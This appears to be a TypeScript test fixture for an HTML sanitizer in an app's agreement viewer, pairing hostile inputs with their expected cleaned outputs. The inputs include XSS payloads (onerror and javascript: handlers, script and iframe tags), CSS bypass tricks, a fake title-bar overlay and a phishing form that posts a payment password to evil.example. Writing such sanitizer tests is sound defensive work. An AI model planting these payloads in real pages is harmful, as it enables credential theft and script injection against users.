// Test-only: what shown content may carry, in the app and in a plain browser page (the agreement viewer).
/** name, content, as shown in the app, as shown in a plain browser page (when it differs) */
export const CONTENT_CASES: [string, string, string, string?][] = [
  ['an image with an error handler', '<p>x<img src="a.png" onerror="alert(1)"></p>', '<p>x<img src="a.png"></p>'],
  ['a script', '<p>a</p><script>alert(1)</script><p>b</p>', '<p>a</p><p>b</p>'],
  ['a frame', '<p>a<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>b</p>', '<p>ab</p>'],
  ['handlers after a removed element', '<b>x</b><script>1</script><i onclick="steal()">y</i>', '<b>x</b><i>y</i>'],
  ['a style sheet', '<style>body{display:none}</style><p>条款</p>', '<p>条款</p>'],
  ['a style sheet inside svg', '<b>x</b><svg><style>*{color:red}</style></svg>', '<b>x</b><svg></svg>'],
  [
    'a form posted off-site',
    '<form action="https://evil.example/steal" method="post"><p>请重新输入支付密码</p><input type="password" name="pwd"><textarea>x</textarea><select><option>1</option></select><button formaction="https://evil.example">确定</button></form>',
    '<p>请重新输入支付密码</p>x1确定',
  ],
  [
    'an overlay over the title bar',
    '<div style="position:fixed;top:0;left:0;width:100%;z-index:99999;background:#fff">假标题</div>',
    '<div style="top:0; left:0; width:100%; background:#fff;">假标题</div>',
  ],
  ['layering spelt in capitals and comments', '<p style="POSITION : absolute; z-index/**/:9; color:red">x</p>', '<p style="color:red;">x</p>'],
  [
    'pictures loaded through styles',
    `<p style="background:url(https://evil.example/t.png);color:#333">x</p><p style="background-image: URL( 'a.png' )">y</p><p style="background:\\75rl(a.png)">z</p>`,
    '<p style="color:#333;">x</p><p>y</p><p>z</p>',
  ],
  [
    'ordinary looks as they were',
    '<p style="text-align:center; color:#ff6b00; font-size:16px; font-family: 宋体, serif; margin:0 0 8px; width:50%">x</p>',
    '<p style="text-align:center; color:#ff6b00; font-size:16px; font-family: 宋体, serif; margin:0 0 8px; width:50%">x</p>',
  ],
  ['pictures over http(s)', '<img src="https://cdn.example.com/a.png" style="width:100%">', '<img src="https://cdn.example.com/a.png" style="width:100%">'],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
  ['a web link', '<a href="https://ty.example/a" target="_top">y</a>', '<a href="https://ty.example/a">y</a>', '<a href="https://ty.example/a" target="_blank" rel="noopener noreferrer">y</a>'],
  ['an app page link', '<a href="#/pages/mall/mall?id=1">商城</a>', '<a href="#/pages/mall/mall?id=1">商城</a>', '<a>商城</a>'],
  ['a phone link', '<a href="tel:400-800-1234">客服</a>', '<a href="tel:400-800-1234">客服</a>', '<a>客服</a>'],
  ['a text-message link', '<a href="sms:10086?body=1">短信</a>', '<a>短信</a>'],
  ['a mail link', '<a href="mailto:a@b.c">邮件</a>', '<a>邮件</a>'],
  [
    'image-map areas',
    '<map name="m"><area href="https://ty.example/a" shape="rect" coords="0,0,9,9"><area href="sms:1" shape="rect" coords="0,0,9,9"></map>',
    '<map name="m"><area href="https://ty.example/a" shape="rect" coords="0,0,9,9"><area shape="rect" coords="0,0,9,9"></map>',
    '<map name="m"><area href="https://ty.example/a" shape="rect" coords="0,0,9,9" target="_blank" rel="noopener noreferrer"><area shape="rect" coords="0,0,9,9"></map>',
  ],
  ['a link elsewhere in the app', '<a href="/static/x.html">x</a><a href="#top">y</a>', '<a>x</a><a>y</a>'],
]
